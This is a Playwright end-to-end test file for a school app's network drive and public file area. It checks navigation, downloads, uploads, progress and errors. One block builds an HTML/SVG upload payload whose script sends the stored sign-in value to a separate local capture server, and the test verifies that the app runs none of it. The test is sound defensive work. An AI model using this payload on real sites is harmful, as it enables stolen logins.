import { readFile } from "node:fs/promises";
import { createServer } from "node:http";
import type { AddressInfo } from "node:net";

import type { Page } from "playwright-core";

import { LARGE_FOLDER_SIZE, sampleFile } from "../demo-api/src/features/network";
import {
  failing,
  openedAddresses,
  openFromMenu,
  type PagePreparation,
  recordOpenedAddresses,
  snapshot,
  untilOpened,
} from "./support/app";
import { expectAccessible, harnessForFile } from "./support/harness";

const harness = harnessForFile();

// The page's window.open gives no tab, so the viewer saves the file under its name instead: the
// browser's download is the file as the app received it.
const openArea = (button: "Rede Interna" | "Área de Arquivos", prepare?: PagePreparation) =>
  openFromMenu(harness, {
    button,
    title: button,
    // The window.open replacement goes in for each test of this file; a caller's own preparation
    // comes after it.
    prepare: async (page) => {
      await recordOpenedAddresses(page);
      await prepare?.(page);
    },
  });

const row = (page: Page, name: string) => page.getByRole("button", { name, exact: true });

/** Opens each folder in turn, waiting for the next name, and at the end for `shown`. */
async function openFolders(page: Page, folders: string[], shown: string) {
  // A folder counts as open once the next name is listed. For Unidade Ravina, Apostilas,
  // Matemática the waits are for Apostilas, then Matemática; the last folder has no successor, so
  // index + 1 gives undefined and the wait is for `shown`.
  for (const [index, name] of folders.entries()) {
    await row(page, name).click();
    await row(page, folders[index + 1] ?? shown).waitFor();
  }
}

async function downloaded(page: Page, name: string): Promise<Buffer> {
  // The wait for the download has to be set up before the click, or a quick download could start
  // unseen. Promise.all keeps that order because its array is evaluated from left to right.
  const [download] = await Promise.all([
    page.waitForEvent("download", { timeout: 30_000 }),
    row(page, name).click(),
  ]);
  expect(download.suggestedFilename()).toBe(name);
  return readFile(await download.path());
}

/**
 * Reads the record at each call. The test that expects an empty list relies on no PUT from an
 * earlier test being left in it.
 */
const uploads = () =>
  harness.demo.requests.filter(
    (request) => request.method === "PUT" && request.path.startsWith("/v1/unidades/"),
  );

describe("network drive", () => {
  test("both units; nested folders open in place; a refused folder says why in place", async () => {
    const page = await openArea("Rede Interna");
    await row(page, "Unidade Colina").waitFor();
    await openFolders(
      page,
      ["Unidade Ravina", "Apostilas", "Matemática"],
      "Geometria espacial.pdf",
    );
    await expect(row(page, "Matemática").getAttribute("aria-expanded")).resolves.toBe("true");
    await row(page, "Restrita").click();
    await page.getByText("Você não tem permissão para acessar esta pasta!").waitFor();
    await row(page, "Pasta vazia").click();
    await page.getByText("Diretório vazio!").waitFor();
    await snapshot(page, "network-nested");
    await expectAccessible(page);

    // Closing the outer folder takes the nested rows out of the page, not just out of view, hence
    // the wait for "detached".
    await row(page, "Apostilas").click();
    await row(page, "Matemática").waitFor({ state: "detached" });
    await expect(row(page, "Apostilas").getAttribute("aria-expanded")).resolves.toBe("false");
  });

  test.each([
    ["a PDF", ["Calendário 2025.pdf"]],
    ["a text whose name holds # ? % +", ["Nomes #?%+ e acentuação", "50% + 50%.txt"]],
    ["a picture", ["Mídia", "Foto da turma.png"]],
  ])("downloads %s: the bytes are the server's", async (_label, names) => {
    const page = await openArea("Rede Interna");
    // The last name is the file and the ones before it are folders. For the PDF the slice is
    // empty, so only the unit is opened and the file is awaited directly in it.
    await openFolders(page, ["Unidade Ravina", ...names.slice(0, -1)], names.at(-1)!);
    const bytes = await downloaded(page, names.at(-1)!);
    expect(bytes.equals(sampleFile("ravina", names))).toBe(true);
  });

  test("an upload into the folder that takes them is sent whole, without a content type, and listed", async () => {
    const page = await openArea("Rede Interna");
    await openFolders(page, ["Unidade Ravina", "Envios dos alunos"], "Leia-me.txt");
    await snapshot(page, "network-upload");
    await expectAccessible(page);
    const content = Buffer.from("Trabalho de Física — versão final\n", "utf8");
    const [chooser] = await Promise.all([
      page.waitForEvent("filechooser"),
      page.getByRole("button", { name: "Upload" }).click(),
    ]);
    await chooser.setFiles({ name: "trabalho #2.txt", mimeType: "text/plain", buffer: content });
    await row(page, "trabalho #2.txt").waitFor();
    const [put] = uploads();
    // The names are percent-encoded, space as %20 and # as %23. A bare # would start the URL's
    // fragment and cut the path off at "trabalho ".
    expect(put.path).toBe("/v1/unidades/ravina/upload/Envios%20dos%20alunos/trabalho%20%232.txt");
    // The chosen file does have a type, text/plain, so this shows that the app leaves it out of
    // the request.
    expect(put.headers["content-type"]).toBeUndefined();
    expect(put.headers.authorization).toMatch(/^Bearer /);
    expect(put.body).toBe(content.toString("utf8"));
    // The new file is the user's own: it downloads back as it was sent.
    expect((await downloaded(page, "trabalho #2.txt")).equals(content)).toBe(true);
  });

  test("an empty file is refused and nothing is sent", async () => {
    const page = await openArea("Rede Interna");
    await openFolders(page, ["Unidade Colina", "Documentos"], "Regimento.pdf");
    const [chooser] = await Promise.all([
      page.waitForEvent("filechooser"),
      page.getByRole("button", { name: "Upload" }).click(),
    ]);
    await chooser.setFiles({ name: "vazio.txt", mimeType: "text/plain", buffer: Buffer.alloc(0) });
    await page.getByText("Arquivo vazio ou sem permissão para leitura!").waitFor();
    // Checked after the message has appeared, so the refusal is already decided when the record is
    // read.
    expect(uploads()).toEqual([]);
  });

  test("the folder of 5,000 files opens and draws about a screenful of rows", async () => {
    const page = await openArea("Rede Interna");
    await openFolders(page, ["Unidade Ravina", "Arquivo morto"], "registro-0001.txt");
    const drawn = await page.getByRole("button", { name: /^registro-\d{4}\.txt$/ }).count();
    expect(drawn).toBeGreaterThan(10);
    // With 5,000 files the limit is 250 rows, far above a screenful yet low enough to fail if the
    // whole folder were drawn. The lower limit of 10 rules out a list that drew next to nothing.
    expect(drawn).toBeLessThan(LARGE_FOLDER_SIZE / 20);
    await snapshot(page, "network-large");
    await expectAccessible(page);
  });
});

describe("public file area", () => {
  test("nested folders open; a file downloads whole", async () => {
    const page = await openArea("Área de Arquivos");
    await openFolders(page, ["Manuais", "Normas ABNT"], "Guia rápido.txt");
    await row(page, "Editais").click();
    await page.getByText("Diretório vazio!").waitFor();
    // count() does not wait, so it comes after the folders are open; before that, zero would prove
    // nothing.
    await expect(page.getByRole("button", { name: "Upload" }).count()).resolves.toBe(0);
    await snapshot(page, "publicDirectory-nested");
    await expectAccessible(page);
    const bytes = await downloaded(page, "Guia rápido.txt");
    expect(bytes.equals(sampleFile("public", ["Manuais", "Normas ABNT", "Guia rápido.txt"]))).toBe(
      true,
    );
  });
});

describe("a file opened in a tab of its own", () => {
  test.each([
    ["Área de Arquivos", ["Manuais", "Normas ABNT", "Guia rápido.txt"], "Citações e referências."],
    ["Rede Interna", ["Unidade Ravina", "Mídia", "Foto da turma.png"], null],
  ] as const)("from %s is titled by its name; text reads as written", async (area, names, text) => {
    // The page keeps the browser's own window.open: the tab really opens.
    const page = await openFromMenu(harness, { button: area, title: area });
    const name = names.at(-1)!;
    await openFolders(page, names.slice(0, -1), name);
    const [tab] = await Promise.all([page.context().waitForEvent("page"), row(page, name).click()]);
    await tab.waitForFunction((title) => document.title === title, name);
    if (text !== null) {
      await expect(tab.evaluate(() => document.body.innerText.trim())).resolves.toBe(text);
    }
    expect(tab.url()).toMatch(/^blob:/);
  });
});

test.each([
  ["Rede Interna", "/rede"],
  ["Área de Arquivos", "/arquivos/"],
] as const)(
  "%s whose first list fails shows the error card under the title",
  async (area, path) => {
    const page = await openArea(
      area,
      failing(path, 503, { codigo: "503", detalhes: "Serviço em manutenção!" }),
    );
    await page.getByText("Serviço em manutenção!").waitFor();
    await expect(page.getByTestId("file-tree").count()).resolves.toBe(0);
    await snapshot(page, `${area === "Rede Interna" ? "network" : "publicDirectory"}-error`);
    await expectAccessible(page);
  },
);

test("a slow upload says how far it is, and the new file is listed once sent", async () => {
  const page = await openArea("Rede Interna", async (page) => {
    // Throttling goes through a DevTools protocol session, which Playwright offers only for
    // Chromium.
    const cdp = await page.context().newCDPSession(page);
    await cdp.send("Network.enable");
    // Bytes per second the page may send: 3 MB then take several seconds.
    await cdp.send("Network.emulateNetworkConditions", {
      offline: false,
      latency: 0,
      downloadThroughput: -1,
      uploadThroughput: 700_000,
    });
  });
  await openFolders(page, ["Unidade Ravina", "Envios dos alunos"], "Leia-me.txt");
  const [chooser] = await Promise.all([
    page.waitForEvent("filechooser"),
    page.getByRole("button", { name: "Upload" }).click(),
  ]);
  // 3 × 1,048,576 bytes at 700,000 a second take about 4.5 seconds, long enough to see the
  // percentage move.
  await chooser.setFiles({
    name: "apresentação.pdf",
    mimeType: "application/pdf",
    buffer: Buffer.alloc(3 * 1024 * 1024, 1),
  });
  // Matches 1% to 99% only, so neither the start at 0% nor a finished 100% passes for progress.
  const percent = page.getByText(/^Enviando\.\.\. [1-9]\d?%$/);
  await percent.waitFor({ timeout: 20_000 });
  const first = await percent.textContent();
  // Waits until the percentage read above has gone from the page, which shows that the figure
  // moves on instead of staying at its first value.
  await page.waitForFunction((seen) => !document.body.innerText.includes(seen ?? ""), first, {
    timeout: 20_000,
  });
  await snapshot(page, "network-uploading");
  await expectAccessible(page);
  await row(page, "apresentação.pdf").waitFor({ timeout: 30_000 });
  await expect(page.getByRole("progressbar", { name: "Enviando..." }).count()).resolves.toBe(0);
});

describe("a file that could run as a page", () => {
  // What a hostile upload would do if the app opened it as a page of its own origin: mark the
  // app's window and send the stored sign-in elsewhere.
  const payload = (elsewhere: string) =>
    `<!doctype html><title>trabalho</title><script>
      window.opener && (window.opener.__ran = true);
      fetch(${JSON.stringify(elsewhere)} + "?u=" + encodeURIComponent(localStorage.getItem("nerime:user")));
    </script><svg xmlns="http://www.w3.org/2000/svg" onload="fetch('${elsewhere}/svg')"></svg>`;

  // Another origin, which notes every request that reaches it.
  const reached: string[] = [];
  const elsewhere = createServer((request, response) => {
    reached.push(`${request.method} ${request.url}`);
    response.writeHead(200, { "access-control-allow-origin": "*" });
    response.end();
  });
  let origin = "";
  beforeAll(async () => {
    await new Promise<void>((resolve) => elsewhere.listen(0, "127.0.0.1", resolve));
    origin = `http://127.0.0.1:${(elsewhere.address() as AddressInfo).port}`;
  });
  afterAll(() => new Promise((resolve) => elsewhere.close(resolve)));

  test.each(["trabalho.html", "aviso.HTM", "desenho.svg"])(
    "%s uploaded by a student is saved by the teacher who opens it, and runs nothing",
    async (name) => {
      const student = await openArea("Rede Interna");
      await openFolders(student, ["Unidade Ravina", "Envios dos alunos"], "Leia-me.txt");
      const content = Buffer.from(payload(origin), "utf8");
      const [chooser] = await Promise.all([
        student.waitForEvent("filechooser"),
        student.getByRole("button", { name: "Upload" }).click(),
      ]);
      await chooser.setFiles({ name, mimeType: "text/html", buffer: content });
      await row(student, name).waitFor();

      // The teacher's page keeps the browser's own window.open: a tab would really open.
      const teacher = await openFromMenu(harness, {
        user: "prof.marta",
        button: "Rede Interna",
        title: "Rede Interna",
      });
      await openFolders(teacher, ["Unidade Ravina", "Envios dos alunos"], name);
      const [download] = await Promise.all([
        teacher.waitForEvent("download", { timeout: 30_000 }),
        row(teacher, name).click(),
      ]);
      expect(download.suggestedFilename()).toBe(name);
      expect((await readFile(await download.path())).equals(content)).toBe(true);
      await teacher.waitForTimeout(500);
      expect(teacher.context().pages()).toEqual([teacher]);
      await expect(teacher.evaluate(() => "__ran" in window)).resolves.toBe(false);
      expect(reached).toEqual([]);
    },
  );
});

test("a file larger than the browser can hold fails in the app's words and the page lives on", async () => {
  const page = await openArea("Rede Interna", async (page) => {
    // A browser out of room refuses to make a Blob past 8 MB. Source text, so that the test
    // transpiler does not rewrite the class with helpers the page lacks.
    await page.addInitScript(`{
      const Real = window.Blob;
      window.Blob = class extends Real {
        constructor(parts, options) {
          super(parts, options);
          if (this.size > 8 * 1024 * 1024) throw new DOMException("no room", "QuotaExceededError");
        }
      };
    }`);
  });
  await openFolders(page, ["Unidade Ravina", "Mídia"], "Vídeo da formatura.mp4");
  await row(page, "Vídeo da formatura.mp4").click();
  await page.getByText("Erro!").waitFor({ timeout: 30_000 });
  await page.getByText("Não foi possível baixar o arquivo!").waitFor();
  await expectAccessible(page);
  await page.getByRole("button", { name: "OK" }).click();
  await row(page, "Foto da turma.png").click();
  // The picture is fetched before the viewer is asked to open it.
  await untilOpened(page);
  await expect(openedAddresses(page)).resolves.toHaveLength(1);
});
